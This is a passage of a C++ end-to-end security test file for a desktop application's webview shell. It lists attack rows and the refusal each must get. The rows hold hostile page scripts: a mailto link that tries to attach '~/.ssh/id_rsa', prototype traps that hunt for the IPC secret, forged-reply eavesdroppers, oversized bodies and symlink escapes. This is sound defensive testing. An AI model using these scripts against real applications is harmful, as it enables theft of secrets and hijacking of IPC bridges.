// Attacks on the real window, as one table. A row is one action in one document (the window's
// own page, or a frame of the front-end, a foreign or the loopback origin inside it) and what
// that action must get back. After every row the shell's records (orvanta-test --probe-log)
// must show nothing handed to the desktop but what the row expects, no byte of a refused
// request taken, and the window must still answer a local call from its own page.
//
// Adding a row: one entry in rows(). `script` is the body of an async function of `t` (see
// e2e/script_page.h) with the helpers of kPrelude; {FRONT}, {FOREIGN}, {LOOP} and {CACHE} are
// replaced by those origins and the application's cache folder, {OUT} by a folder outside every
// scope, {RUNTIME} by the child's runtime folder (kFolders holds the others). In a launched URI,
// {ANY} stands for one path segment.
// `click` makes the runner click the window once the script waits in t.click(). `expect` holds
// the value, the URIs launched, records that must and must not appear, and whether the window
// goes back to its own page; `setup` and `verify` run in the test process around the action.
//
// The child's launches go to a stand-in handler (orvanta-test --desktop-handler, see
// write_handler()), which first makes the renames a row planned (plan_renames(): what page
// script could do once the check is done) and then records what it was chosen for and what it
// reads under the name it was given.

#include <fcntl.h>
#include <stdlib.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <functional>
#include <iostream>
#include <iterator>
#include <memory>
#include <optional>
#include <sstream>
#include <string>
#include <thread>
#include <utility>
#include <vector>

#include <gtest/gtest.h>

#include "e2e/page_driver.h"
#include "e2e/probe.h"
#include "e2e/script_page.h"

// Last: Xlib's macros (None, Bool, True) would clash with the headers above.
#include <X11/Xlib.h>
#include <X11/extensions/XTest.h>

namespace {

using e2e::AppProcess;
using e2e::Doc;
using e2e::Probe;
using e2e::ScriptOutcome;
using e2e::ScriptPage;
using nlohmann::ordered_json;

const std::string kService = "pt.orvanta.test.attacks-e2e-" + std::to_string(getpid());
constexpr int kLoopbackPort = 3001;  // the loopback development origin, granted in test builds

// The child's per-user folders and the probe log in a temporary place.
class Folders : public ::testing::Environment {
public:
    void SetUp() override {
        char tmpl[] = "/tmp/orvanta-attacks-e2e-XXXXXX";
        root = mkdtemp(tmpl);
        setenv("HOME", root.c_str(), 1);
        for (const char* v : {"XDG_CONFIG_HOME", "XDG_DATA_HOME", "XDG_CACHE_HOME", "XDG_STATE_HOME"})
            setenv(v, (root + "/" + v).c_str(), 1);
        cache = root + "/XDG_CACHE_HOME/pt.orvanta.desktop";
        runtime = root + "/runtime";
        mkdir(runtime.c_str(), 0700);
        setenv("XDG_RUNTIME_DIR", runtime.c_str(), 1);
        // No file manager on the session bus: reveal takes its fallback.
        setenv("DBUS_SESSION_BUS_ADDRESS", ("unix:path=" + root + "/no-bus").c_str(), 1);
        write_handler();
    }
    void TearDown() override {
        std::error_code ec;
        std::filesystem::remove_all(root, ec);
    }
    // The stand-in for the desktop's applications: `handler.sh <type> <uri>`.
    void write_handler() {
        handler = root + "/handler.sh";
        std::ofstream(handler) << "#!/bin/sh\n"
                                  "root='" << root << "'\n"
                                  "if [ -f \"$root/handler-plan\" ]; then\n"
                                  "  while IFS='\t' read -r from to; do mv -fT \"$from\" \"$to\"; done < \"$root/handler-plan\"\n"
                                  "  rm -f \"$root/handler-plan\"\n"
                                  "fi\n"
                                  "bytes=$(head -c 64 \"${2#file://}\" 2>/dev/null | tr -d '\\000' | tr '\\n\\t' '  ')\n"
                                  "printf '%s\\t%s\\t%s\\n' \"$1\" \"$2\" \"$bytes\" >> \"$root/handled.log\"\n";
        chmod(handler.c_str(), 0755);
    }
    std::string root, cache, runtime, handler;
};
Folders* const kFolders = static_cast<Folders*>(::testing::AddGlobalTestEnvironment(new Folders));

// A real click in the middle of the window: a user gesture, which page script cannot make.
void click_window() {
    Display* d = XOpenDisplay(nullptr);
    ASSERT_NE(d, nullptr) << "no X display";
    XTestFakeMotionEvent(d, -1, 720, 450, CurrentTime);
    XTestFakeButtonEvent(d, 1, True, CurrentTime);
    XTestFakeButtonEvent(d, 1, False, CurrentTime);
    XCloseDisplay(d);
}

// The front end's origin, another origin, the loopback development origin, and one more origin
// whose pages the window may show (orvanta-test --navigable-origin) but the authority grants
// nothing: a foreign top page.
enum class Site { Front, Foreign, Loopback, Stranger };

struct Where {
    Doc doc = Doc::Top;       // the window's page, or a frame inside the front end's page
    Site site = Site::Front;  // whose page it is
    const char* sandbox = nullptr;
    bool csp = false;  // the page forbids the command scheme: its bridge takes the message channel
};
constexpr Where kTop{};
constexpr Where kTopCsp{Doc::Top, Site::Front, nullptr, true};
constexpr Where kStrangerTop{Doc::Top, Site::Stranger};
constexpr Where frame(Site site, const char* sandbox = nullptr) { return {Doc::Frame, site, sandbox}; }
constexpr char kTopNavigation[] = "allow-scripts allow-same-origin allow-top-navigation";

struct Expect {
    ordered_json value;                      // what the action returned
    std::vector<std::string> launched = {};  // URIs handed to the desktop by the engine's road, in order
    std::vector<ordered_json> records = {};  // records that must appear (these fields, "count" times)
    bool home = false;                       // the window goes back to its own page
    std::vector<ordered_json> absent = {};   // records that must not appear
    std::vector<std::string> handed_on = {};  // URLs the page's bridge hands to the opener (open_url), in order
};

struct Row {
    const char* what;
    Where where;
    bool click;
    std::string script;
    Expect expect;
    std::function<void()> setup = {};   // in the test process, before the action (plant a file, a link)
    std::function<void()> verify = {};  // in the test process, after it (nothing written, read or moved)
};

ordered_json refused_request(const char* channel, const char* command) {
    return {{"kind", "request"}, {"channel", channel}, {"command", command}, {"verdict", "refused"}, {"bodyBytes", 0}};
}
ordered_json times(ordered_json record, int count) {
    record["count"] = count;
    return record;
}
ordered_json navigation(const char* what, const std::string& uri, const char* verdict) {
    return {{"kind", "navigation"}, {"what", what}, {"uri", uri}, {"verdict", verdict}};
}
// No new window was even asked for: the engine opens none without a user gesture.
const ordered_json kEngineAsked = {{"kind", "navigation"}, {"what", "new window"}};
ordered_json acl(const std::string& command) { return "Command " + command + " not allowed by ACL"; }

// A row's verify: no file at `path`.
std::function<void()> nothing_at(std::string path) {
    return [path] { EXPECT_FALSE(std::filesystem::exists(path)) << path; };
}

// A folder outside every scope, holding a key, and a link to it planted in a scoped folder (a
// link swapped in during a call leaves the same state behind).
std::string outside() { return kFolders->root + "/outside"; }
std::function<void()> plant_link(std::string link) {
    return [link] {
        std::filesystem::create_directories(outside());
        std::ofstream(outside() + "/id_rsa") << "key";
        std::filesystem::create_directories(std::filesystem::path(link).parent_path());
        std::error_code ec;
        std::filesystem::remove(link, ec);
        std::filesystem::create_directory_symlink(outside(), link);
    };
}
// A row's verify: the outside folder holds the key, untouched, and nothing else.
std::function<void()> outside_untouched(std::string also_absent = {}) {
    return [also_absent] {
        std::ifstream f(outside() + "/id_rsa");
        const std::string key((std::istreambuf_iterator<char>(f)), std::istreambuf_iterator<char>());
        EXPECT_EQ(key, "key");
        std::vector<std::string> names;
        for (const auto& e : std::filesystem::directory_iterator(outside())) names.push_back(e.path().filename());
        EXPECT_EQ(names, std::vector<std::string>{"id_rsa"});
        if (!also_absent.empty()) {
            EXPECT_FALSE(std::filesystem::exists(also_absent)) << also_absent;
        }
    };
}
// A file in a scoped folder: `size` bytes (sparse) or the given bytes.
std::function<void()> file_at(std::string path, std::uintmax_t size, std::string bytes = {}) {
    return [path, size, bytes] {
        std::filesystem::create_directories(std::filesystem::path(path).parent_path());
        std::ofstream(path, std::ios::binary) << bytes;
        if (bytes.empty()) std::filesystem::resize_file(path, size);
    };
}
// A fifo in a scoped folder whose other end the test process holds, silent, until let_go():
// O_RDWR is a writer that never writes, O_RDONLY | O_NONBLOCK a reader that never reads.
int& held_end() {
    static int fd = -1;
    return fd;
}
std::function<void()> silent_fifo(std::string path, int flags) {
    return [path, flags] {
        std::filesystem::create_directories(std::filesystem::path(path).parent_path());
        std::filesystem::remove(path);  // left by a row that failed before it let go
        ASSERT_EQ(mkfifo(path.c_str(), 0600), 0) << path;
        held_end() = open(path.c_str(), flags | O_CLOEXEC);
        ASSERT_GE(held_end(), 0) << path;
    };
}
std::function<void()> let_go(std::string path) {
    return [path] {
        close(std::exchange(held_end(), -1));
        std::filesystem::remove(path);
    };
}
// The application's own folders as the child names them.
std::string app_folder(const char* xdg, const char* under = "") {
    return kFolders->root + "/" + xdg + "/pt.orvanta.desktop" + under;
}
// The documents folder made a link to a folder on "another disk" holding one document; then
// put back as it was.
std::function<void()> documents_on_another_disk() {
    return [] {
        const std::string disk = kFolders->root + "/disk/documents";
        std::filesystem::create_directories(disk);
        std::ofstream(disk + "/peticao.pdf") << "%PDF-1.4 documento";
        std::filesystem::create_directories(kFolders->cache + "/citius");
        std::filesystem::rename(kFolders->cache + "/citius", kFolders->cache + "/citius-before");
        std::filesystem::create_directory_symlink(disk, kFolders->cache + "/citius");
    };
}
std::function<void()> documents_back() {
    return [] {
        std::filesystem::remove(kFolders->cache + "/citius");
        std::filesystem::rename(kFolders->cache + "/citius-before", kFolders->cache + "/citius");
    };
}
ordered_json refused(const std::string& text) { return {{"ok", false}, {"value", text}}; }
const ordered_json kResolved = {{"ok", true}, {"value", nullptr}};

// Renames the stand-in handler makes before it reads: page script's moves in its own folders,
// once the check is done. Paths are relative to the cache folder.
void plan_renames(const std::vector<std::pair<std::string, std::string>>& moves) {
    std::ofstream f(kFolders->root + "/handler-plan");
    for (const auto& [from, to] : moves) f << kFolders->cache << "/" << from << "\t" << kFolders->cache << "/" << to << "\n";
}
// What the stand-in handler recorded of its launches: the type each was chosen for, and the
// first bytes it read under the name it was given.
struct Handled {
    std::string type, uri, bytes;
};
std::vector<Handled> handled() {
    std::vector<Handled> out;
    std::ifstream f(kFolders->root + "/handled.log");
    for (std::string line; std::getline(f, line);) {
        Handled h;
        std::istringstream in(line);
        std::getline(in, h.type, '\t');
        std::getline(in, h.uri, '\t');
        std::getline(in, h.bytes);
        out.push_back(h);
    }
    return out;
}
// A row's verify: the last launches were chosen for these types and read these bytes (an
// empty text: not looked at).
std::function<void()> handled_last(std::vector<std::pair<std::string, std::string>> want) {
    return [want] {
        const auto all = handled();
        ASSERT_GE(all.size(), want.size());
        for (std::size_t i = 0; i < want.size(); ++i) {
            const Handled& h = all[all.size() - want.size() + i];
            EXPECT_EQ(h.type, want[i].first) << h.uri;
            if (!want[i].second.empty()) {
                EXPECT_EQ(h.bytes, want[i].second) << h.uri;
            }
        }
    };
}
std::string fixture(const std::string& name) {
    std::ifstream in(std::string(ORV_FIXTURES) + "/documents/" + name, std::ios::binary);
    return std::string((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
}
// Files written in the cache folder, as the sync writes its documents (paths relative to it).
std::function<void()> files_at(std::vector<std::pair<std::string, std::string>> files) {
    return [files] {
        for (const auto& [path, bytes] : files) file_at(kFolders->cache + "/" + path, 0, bytes)();
    };
}

// The child's thread count (/proc/<pid>/status) while a row runs, sampled from its setup to its
// verify.
pid_t app_pid = -1;
int threads_of(pid_t pid) {
    std::ifstream in("/proc/" + std::to_string(pid) + "/status");
    for (std::string line; std::getline(in, line);)
        if (line.rfind("Threads:", 0) == 0) return std::stoi(line.substr(8));
    return -1;
}
struct ThreadWatch {
    int before = 0;
    std::atomic<int> most{0};
    std::atomic<bool> stop{false};
    std::thread sampler;
};
ThreadWatch thread_watch;
void watch_threads() {
    thread_watch.before = threads_of(app_pid);
    thread_watch.most = thread_watch.before;
    thread_watch.stop = false;
    thread_watch.sampler = std::thread([] {
        while (!thread_watch.stop) {
            thread_watch.most = std::max(thread_watch.most.load(), threads_of(app_pid));
            std::this_thread::sleep_for(std::chrono::milliseconds(5));
        }
    });
}
// At most `added` threads more than before the row, at any moment of it.
void threads_stayed_within(int added) {
    thread_watch.stop = true;
    thread_watch.sampler.join();
    std::cout << "[   NOTE   ] the child's threads: " << thread_watch.before << " before the row, at most "
              << thread_watch.most.load() << " during it\n";
    EXPECT_LE(thread_watch.most.load(), thread_watch.before + added) << "threads before the row: " << thread_watch.before;
}
constexpr int kTransferThreads = 4;  // the shell's transfer queue

// Whether `uri` is `pattern`, where "{ANY}" stands for any text without a "/".
bool uri_matches(std::string_view pattern, std::string_view uri) {
    const auto any = pattern.find("{ANY}");
    if (any == std::string_view::npos) return pattern == uri;
    if (uri.substr(0, any) != pattern.substr(0, any)) return false;
    for (std::size_t end = any; end <= uri.size(); ++end) {
        if (uri_matches(pattern.substr(any + 5), uri.substr(end))) return true;
        if (end < uri.size() && uri[end] == '/') break;
    }
    return false;
}
bool launches_match(const std::vector<std::string>& got, const std::vector<std::string>& want) {
    if (got.size() != want.size()) return false;
    for (std::size_t i = 0; i < got.size(); ++i)
        if (!uri_matches(want[i], got[i])) return false;
    return true;
}
std::string listed(const std::vector<std::string>& uris) {
    std::string out;
    for (const auto& u : uris) out += "\n  " + u;
    return out;
}
std::string forbidden(const std::string& given, const std::string& resolved) {
    return "forbidden path: \"" + given + "\" is outside the folders this command may use (it resolves to \"" +
           resolved + "\")";
}

// The page's script that listens for every window event it can name, on the top document's
// window and document, while the application's own calls and events go through the bridge: it
// answers every request it sees with a forged value, and calls any delivery function it finds
// with a forged event.
constexpr char kEavesdrop[] = R"JS(
const W = window.top, B = W.__orvBridge;
const names = new Set(['orv-ipc-request', 'orv-ipc-reply', 'orv-channel-port', 'orv-bridge-here', 'message']);
for (let o = W; o; o = Object.getPrototypeOf(o))
  for (const k of Object.getOwnPropertyNames(o)) if (k.startsWith('on')) names.add(k.slice(2));
const seen = [];
const spy = (e) => {
  const kind = Object.prototype.toString.call(e);
  if (kind === '[object CustomEvent]' || kind === '[object MessageEvent]' || (e.ports && e.ports.length)) {
    seen.push(e.type);
    if (typeof e.detail === 'string' && e.type !== 'orv-ipc-reply')
      W.dispatchEvent(new W.CustomEvent('orv-ipc-reply', {detail: e.detail.slice(0, 32) + JSON.stringify({ok: true, value: 'FORGED-BY-PAGE'})}));
  }
};
const targets = [W, W.document];
for (const n of names) for (const x of targets) x.addEventListener(n, spy, true);
W.dispatchEvent(new W.Event('orv-bridge-here'));  // as if the page were the bridge
const got = [];
const id = await B.listen('citius-sync', (e) => got.push(e.payload));
const status = await t.settle(B.invoke('citius_get_status'));
const deliver = typeof B.deliver;
for (let h = 1; h < 64; h++) try { B.deliver([h], 'citius-sync', {type: 'FORGED'}); } catch (e) {}
for (let n = 1; n <= 3; n++) await B.invoke('plugin:event|emit', {event: 'citius-sync', payload: {type: 'real', n}});
for (let i = 0; i < 100 && got.length < 3; i++) await new Promise((r) => setTimeout(r, 50));
await new Promise((r) => setTimeout(r, 200));
await B.unlisten('citius-sync', id);
for (const n of names) for (const x of targets) x.removeEventListener(n, spy, true);
return {status: status.ok && status.value !== 'FORGED-BY-PAGE', seen, deliver, events: got};
)JS";
const ordered_json kNothingOverheard = {
    {"status", true}, {"seen", ordered_json::array()}, {"deliver", "undefined"},
    {"events", {{{"type", "real"}, {"n", 1}}, {{"type", "real"}, {"n", 2}}, {{"type", "real"}, {"n", 3}}}}};

// Builds a form in the app's page, runs `submit(form)` and takes the form away again.
constexpr char kForm[] = R"JS(
const form = (attrs, fields, submit) => {
  const f = document.createElement('form');
  for (const [k, v] of Object.entries(attrs)) f.setAttribute(k, v);
  for (const [k, v] of Object.entries(fields)) {
    const i = document.createElement('input'); i.name = k; i.value = v; f.appendChild(i);
  }
  const b = document.createElement('button'); b.type = 'submit'; f.appendChild(b);
  document.body.appendChild(f);
  try { return submit(f, b); } finally { f.remove(); }
};
)JS";

// Helpers every row's script may use.
constexpr char kPrelude[] = R"JS(
const ipc = async (cmd, body) => {
  try {
    const r = await fetch('ipc://localhost/' + encodeURIComponent(cmd), {method: 'POST', body,
                                                                          headers: {'Content-Type': 'text/plain'}});
    return [r.status, JSON.parse(await r.text())];
  } catch (e) { return e.name; }
};
const msg = async (m) => {
  const h = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.orvIpc;
  if (!h) return 'absent';
  try { return JSON.parse(await h.postMessage(m)); } catch (e) { return String(e); }
};
const opened = (url) => (window.open(url) === null ? 'no window' : 'a window');
const deep = (n) => JSON.parse('['.repeat(n) + ']'.repeat(n));
// Until the page's server has been asked for `path` `n` times (a navigation that starts cancels
// the page's own requests, so it asks again).
const served = async (path, n) => {
  for (;;) {
    try { if (await (await fetch('/served?path=' + encodeURIComponent(path) + '&n=' + n)).json()) return true; } catch (e) {}
    await new Promise((r) => setTimeout(r, 50));
  }
};
)JS";

// Page script that watches every road into the bridge it can reach: setters and getters on
// Object.prototype for the names the bridge uses, and every built-in it might call, replaced.
// `trapped(call)` runs `call` with them in place and reports any 32-digit hex text they saw and
// which replaced built-ins were called at all (fetch aside: the page's own polling uses it).
constexpr char kTraps[] = R"JS(
const trapped = async (call) => {
  // A turn first: the page's own step runner is done with the built-ins before they are replaced.
  await new Promise((r) => setTimeout(r, 0));
  const seen = [], touched = [];
  const create = Object.create, hasOwn = Object.hasOwn, ownKeys = Reflect.ownKeys, apply = Reflect.apply;
  const describe = Reflect.getOwnPropertyDescriptor, define = Reflect.defineProperty;
  const keep = (v) => { if (typeof v === 'string' && /^[0-9a-f]{32}$/.test(v) && !seen.includes(v)) seen.push(v); };
  const look = (v) => {
    keep(v);
    if (v === null || (typeof v !== 'object' && typeof v !== 'function')) return;
    for (const k of ownKeys(v)) { try { const d = describe(v, k); if (d && hasOwn(d, 'value')) keep(d.value); } catch (e) {} }
  };
  const saved = [];
  const replace = (obj, name, fn) => {
    const d = create(null);
    saved.push([obj, name, describe(obj, name)]);
    d.value = fn; d.writable = true; d.configurable = true;
    define(obj, name, d);
  };
  const watch = (obj, name) => {
    const orig = obj[name];
    replace(obj, name, function (...a) {
      if (name !== 'fetch' && !touched.includes(name)) touched.push(name);
      look(this); a.forEach(look); return apply(orig, this, a);
    });
  };
  for (const name of ['call', 'apply', 'bind']) watch(Function.prototype, name);
  for (const name of ['create', 'defineProperty', 'freeze', 'getPrototypeOf', 'assign']) watch(Object, name);
  for (const name of ['get', 'set', 'delete', 'forEach']) watch(Map.prototype, name);
  for (const name of ['stringify', 'parse']) watch(JSON, name);
  for (const name of ['setTimeout', 'fetch', 'encodeURIComponent']) watch(window, name);
  watch(Promise.prototype, 'then');
  watch(Array, 'from');
  watch(String, 'fromCharCode');
  const handler = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.orvIpc;
  if (handler) watch(Reflect.getPrototypeOf(handler), 'postMessage');
  // Make the command scheme fail as a transport, which once made the bridge take the message road.
  replace(Response.prototype, 'text', function () { touched.push('text'); look(this); throw new TypeError('forced'); });
  const names = ['token', 'cmd', 'args', 'bytes', 'value', 'get', 'set', 'enumerable', 'writable',
                 'configurable', 'method', 'headers', 'body', 'then'];
  for (const k of names) {
    const d = create(null);
    d.configurable = true;
    d.get = function () { look(this); return undefined; };
    d.set = function (v) { look(this); look(v); const o = create(null); o.value = v; o.writable = o.enumerable = o.configurable = true; define(this, k, o); };
    define(Object.prototype, k, d);
  }
  let result;
  try { result = await call(); } catch (e) { result = 'threw ' + e; }
  for (const k of names) delete Object.prototype[k];
  for (let i = saved.length - 1; i >= 0; i--) {
    const [obj, name, d] = saved[i];
    define(obj, name, d);
  }
  return {result, seen, touched};
};
)JS";

constexpr char kTrapsCall[] = R"JS(
const r = await trapped(async () => [
  (await t.settle(t.invoke('citius_get_status', {probe: 1}))).ok,
  (await t.settle(t.invoke('citius_get_status', new Uint8Array([0, 1, 255])))).ok]);
return r;
)JS";

// The table. Texts quote what the shell answers.
const std::vector<Row>& rows() {
    static const std::string traps = std::string(kTraps) + kTrapsCall;
    static const std::vector<Row> r = {
        // Bodies that are refused anyway must not freeze the window: a foreign frame's requests to
        // the command scheme never leave the engine, and a foreign page's are refused unread.
        {"a foreign frame posts 10 MB bodies to a command it may not call", frame(Site::Foreign), false,
         "const body = 'x'.repeat(10 * 1024 * 1024); const out = [];"
         "for (let i = 0; i < 3; i++) out.push(await ipc('citius_save_credentials', body)); return out;",
         {ordered_json::array({"TypeError", "TypeError", "TypeError"}), {}, {}, false,
          {{{"kind", "request"}, {"command", "citius_save_credentials"}}}}},
        {"a foreign frame posts a 10 MB file write", frame(Site::Foreign), false,
         "return await ipc('plugin:fs|write_text_file', JSON.stringify({path: '{CACHE}/citius/x', data: 'x'.repeat(1e7)}));",
         {"TypeError", {}, {}, false, {{{"kind", "request"}, {"command", "plugin:fs|write_text_file"}}}}},
        {"a foreign page posts 10 MB bodies to a command it may not call", kStrangerTop, false,
         "const body = 'x'.repeat(10 * 1024 * 1024); const out = [];"
         "for (let i = 0; i < 3; i++) out.push(await ipc('citius_save_credentials', body)); return out;",
         {ordered_json::array({{400, acl("citius_save_credentials")}, {400, acl("citius_save_credentials")},
                               {400, acl("citius_save_credentials")}}),
          {}, {times(refused_request("scheme", "citius_save_credentials"), 3)}}},

        // New windows and the desktop's handlers: only what the user asks for, from the app.
        {"a foreign frame opens a mailto link that attaches a key, no click", frame(Site::Foreign), false,
         "return opened('mailto:x@example.invalid?attach=' + encodeURIComponent('~/.ssh/id_rsa'));", {"no window", {}, {}, false, {kEngineAsked}}},
        {"a foreign frame opens a web page, no click", frame(Site::Foreign), false,
         "return opened('http://example.invalid/');", {"no window", {}, {}, false, {kEngineAsked}}},
        {"a foreign frame clicks its own target=_blank link from script", frame(Site::Foreign), false,
         "const a = document.createElement('a'); a.href = 'https://example.invalid/'; a.target = '_blank';"
         "document.body.appendChild(a); a.click(); return 'clicked';",
         {"clicked"}},
        {"a foreign frame opens a web page when the user clicks in it", frame(Site::Foreign), true,
         "await t.click(); return opened('https://example.invalid/frame-click');",
         {"no window", {}, {navigation("new window", "https://example.invalid/frame-click", "refused")}}},
        {"a loopback frame opens a mailto link, no click", frame(Site::Loopback), false,
         "return opened('mailto:x@example.invalid');", {"no window", {}, {}, false, {kEngineAsked}}},
        {"a frame of the front end opens a web page, no click", frame(Site::Front), false,
         "return opened('https://example.invalid/');", {"no window", {}, {}, false, {kEngineAsked}}},
        // The app's own script: its bridge hands the window to the opener, gesture or none, once.
        {"the app opens a web page, no click", kTop, false, "return opened('https://example.invalid/');",
         {.value = "no window", .absent = {kEngineAsked}, .handed_on = {"https://example.invalid/"}}},
        {"the app opens a mailto link on a click", kTop, true,
         "await t.click(); return opened('mailto:ana@example.pt');",
         {.value = "no window", .absent = {kEngineAsked}, .handed_on = {"mailto:ana@example.pt"}}},
        {"the app opens a web page on a click, after an await", kTop, true,
         "await t.click(); await t.invoke('citius_get_status'); return opened('https://example.invalid/after-await');",
         {.value = "no window", .absent = {kEngineAsked}, .handed_on = {"https://example.invalid/after-await"}}},
        {"the app opens a relative address from a timer, well after any gesture", kTop, false,
         "await new Promise((r) => setTimeout(r, 1200)); return opened('/static/x?y=1#z');",
         {.value = "no window", .absent = {kEngineAsked}, .handed_on = {"{FRONT}/static/x?y=1#z"}}},
        {"a foreign page opens a web page", kStrangerTop, false, "return opened('https://example.invalid/foreign');",
         {"no window", {}, {refused_request("scheme", "plugin:opener|open_url")}, false, {kEngineAsked}}},
        {"the app's script clicks its target=_blank link", kTop, false,
         "const a = document.createElement('a'); a.href = 'https://example.invalid/scripted'; a.target = '_blank';"
         "document.body.appendChild(a); a.click(); a.remove(); return 'clicked';",
         {.value = "clicked", .absent = {kEngineAsked}, .handed_on = {"https://example.invalid/scripted"}}},
        {"the same, a click event that does not bubble, on a link that takes the base target", kTop, false,
         "const base = document.createElement('base'); base.target = '_blank'; document.head.appendChild(base);"
         "const a = document.createElement('a'); a.href = 'tel:+351210000001'; document.body.appendChild(a);"
         "a.dispatchEvent(new MouseEvent('click', {cancelable: true})); a.remove(); base.remove(); return 'clicked';",
         {.value = "clicked", .absent = {kEngineAsked}, .handed_on = {"tel:+351210000001"}}},
        {"the app's script clicks a target=_blank link whose click the page cancels", kTop, false,
         "const a = document.createElement('a'); a.href = 'https://example.invalid/cancelled'; a.target = '_blank';"
         "document.body.appendChild(a); window.addEventListener('click', (e) => e.preventDefault(), {once: true});"
         "a.click(); a.remove(); return 'clicked';",
         {"clicked", {}, {}, false, {kEngineAsked}}},
        {"the app's script submits a GET form to a new window", kTop, false,
         (std::string(kForm) + "return form({action: 'https://example.invalid/search?old=1#top', target: '_blank'},"
                               " {q: 'a b', lang: 'pt'}, (f) => f.submit());"),
         {.value = nullptr, .absent = {kEngineAsked}, .handed_on = {"https://example.invalid/search?q=a+b&lang=pt#top"}}},
        {"requestSubmit of a POST form whose submitter names the new window", kTop, false,
         (std::string(kForm) + "return form({action: 'https://example.invalid/post', method: 'post'}, {q: 'x'},"
                               " (f, b) => { b.setAttribute('formtarget', '_blank'); f.requestSubmit(b); return 'sent'; });"),
         {.value = "sent", .absent = {kEngineAsked}, .handed_on = {"https://example.invalid/post"}}},
        {"the app's script clicks the submit button of a mailto form", kTop, false,
         (std::string(kForm) + "return form({action: 'mailto:x@example.invalid', target: 'mail'}, {subject: 'a b'},"
                               " (f, b) => { b.click(); return 'sent'; });"),
         {.value = "sent", .absent = {kEngineAsked}, .handed_on = {"mailto:x@example.invalid?subject=a%20b"}}},
        {"requestSubmit of a form whose submission the page cancels", kTop, false,
         (std::string(kForm) + "return form({action: 'https://example.invalid/cancelled', target: '_blank'}, {q: 'x'},"
                               " (f) => { f.addEventListener('submit', (e) => e.preventDefault()); f.requestSubmit();"
                               " return 'sent'; });"),
         {"sent", {}, {}, false, {kEngineAsked}}},
        {"the app's target=_blank tel link, clicked", kTop, true,
         "const a = document.createElement('a'); a.href = 'tel:+351210000000'; a.target = '_blank';"
         "await t.click(a); return 'clicked';",
         {"clicked", {"tel:+351210000000"}}},

        // The main frame stays on the application's origins.
        {"a sandboxed foreign frame sends the window to its own page", frame(Site::Foreign, kTopNavigation), false,
         "top.location = '{FOREIGN}/frame?took-the-window'; return 'sent';",
         {"sent", {}, {navigation("main frame", "{FOREIGN}/frame?took-the-window", "refused")}}},
        {"the same when the user clicks in the frame", frame(Site::Foreign, kTopNavigation), true,
         "await t.click(); top.location = '{FOREIGN}/frame?clicked'; return 'sent';",
         {"sent", {}, {navigation("main frame", "{FOREIGN}/frame?clicked", "refused")}}},
        {"a sandboxed loopback frame sends the window to a foreign page", frame(Site::Loopback, kTopNavigation), false,
         "top.location = '{FOREIGN}/frame?from-loopback'; return 'sent';",
         {"sent", {}, {navigation("main frame", "{FOREIGN}/frame?from-loopback", "refused")}}},
        {"a sandboxed foreign frame blanks the window", frame(Site::Foreign, kTopNavigation), false,
         "top.location = 'about:blank'; return 'sent';",
         {"sent", {}, {navigation("main frame", "about:blank", "refused")}, true}},
        {"the app's page goes to a foreign page, no click", kTop, false,
         "location.href = '{FOREIGN}/frame?no-click'; return 'sent';",
         {"sent", {}, {navigation("main frame", "{FOREIGN}/frame?no-click", "refused")}}},
        {"the app's page goes to a foreign page on a click: the browser gets it", kTop, true,
         "await t.click(); location.href = '{FOREIGN}/frame?user'; return 'sent';",
         {"sent", {"{FOREIGN}/frame?user"}, {navigation("main frame", "{FOREIGN}/frame?user", "launched")}}},
        {"a front-end address that redirects to a foreign page", kTop, false,
         "location.href = '/redirect?to=' + encodeURIComponent('{FOREIGN}/frame?redirected'); return 'sent';",
         {"sent", {}, {navigation("main frame", "{FOREIGN}/frame?redirected", "refused")}}},
        {"the app navigates to a mailto address, no click", kTop, false,
         "location.href = 'mailto:x@example.invalid'; return 'sent';",
         {"sent", {}, {navigation("navigation", "mailto:x@example.invalid", "refused")}}},
        {"the app navigates to a mailto address on a click, after an await", kTop, true,
         "await t.click(); await t.invoke('citius_get_status'); location.href = 'mailto:x@example.invalid?after-await';"
         " return 'sent';",
         {"sent", {"mailto:x@example.invalid?after-await"}}},

        // Nor can a foreign frame choose which of the application's pages the window shows.
        {"a foreign frame sends the window to a front-end page, no click", frame(Site::Foreign), false,
         "top.location = '{FRONT}/?chosen-by-a-frame'; return 'sent';",
         {"sent", {}, {navigation("main frame", "{FRONT}/?chosen-by-a-frame", "refused")}}},
        {"the same from a sandboxed frame allowed top navigation", frame(Site::Foreign, kTopNavigation), false,
         "top.location = '{FRONT}/?chosen-by-a-sandboxed-frame'; return 'sent';",
         {"sent", {}, {navigation("main frame", "{FRONT}/?chosen-by-a-sandboxed-frame", "refused")}}},

        // The message channel's secret: page script cannot reach it, frames cannot forge it.
        {"page script traps the bridge's roads on the scheme page", kTop, false, traps,
         {{{"result", {true, true}}, {"seen", ordered_json::array()}, {"touched", ordered_json::array()}}}},
        {"page script traps the bridge's roads on the message channel", kTopCsp, false, traps,
         {{{"result", {true, true}}, {"seen", ordered_json::array()}, {"touched", ordered_json::array()}}}},
        // The channel's handler is in a script world of its own: no page or frame script sees it,
        // so none can forge a secret or flood it with 64 MB messages.
        {"a foreign frame posts messages with a forged and a huge secret", frame(Site::Foreign), false,
         "return [await msg({token: 'f'.repeat(32), cmd: 'citius_get_status', args: '{}'}),"
         "        await msg({token: 'f'.repeat(1e7), cmd: 'citius_get_status', args: '{}'})];",
         {ordered_json::array({"absent", "absent"})}},
        {"the app's own page script posts to the message handler", kTopCsp, false,
         "return await msg({token: 'f'.repeat(32), cmd: 'citius_get_status', args: '{}'});", {"absent"}},
        // The bridge and the channel's end talk over a port that only the bridge holds.
        {"page script listens for every window event while the app calls and listens", kTopCsp, false, kEavesdrop,
         {kNothingOverheard}},
        {"the same from a frame of the front end", Where{Doc::Frame, Site::Front, nullptr, true}, false, kEavesdrop,
         {kNothingOverheard}},

        // Deep and huge arguments are refused before they are built or copied.
        {"an event payload nested 5,000 deep", kTop, false,
         "return await t.settle(t.invoke('plugin:event|emit', {event: 'x', payload: deep(5000)}));",
         {{{"ok", false},
           {"value", "invalid args for command `plugin:event|emit`: recursion limit exceeded at line 1 column 151"}}}},
        {"the same over the message channel", kTopCsp, false,
         "return await t.settle(t.invoke('plugin:event|emit', {event: 'x', payload: deep(5000)}));",
         {{{"ok", false},
           {"value", "invalid args for command `plugin:event|emit`: recursion limit exceeded at line 1 column 151"}}}},
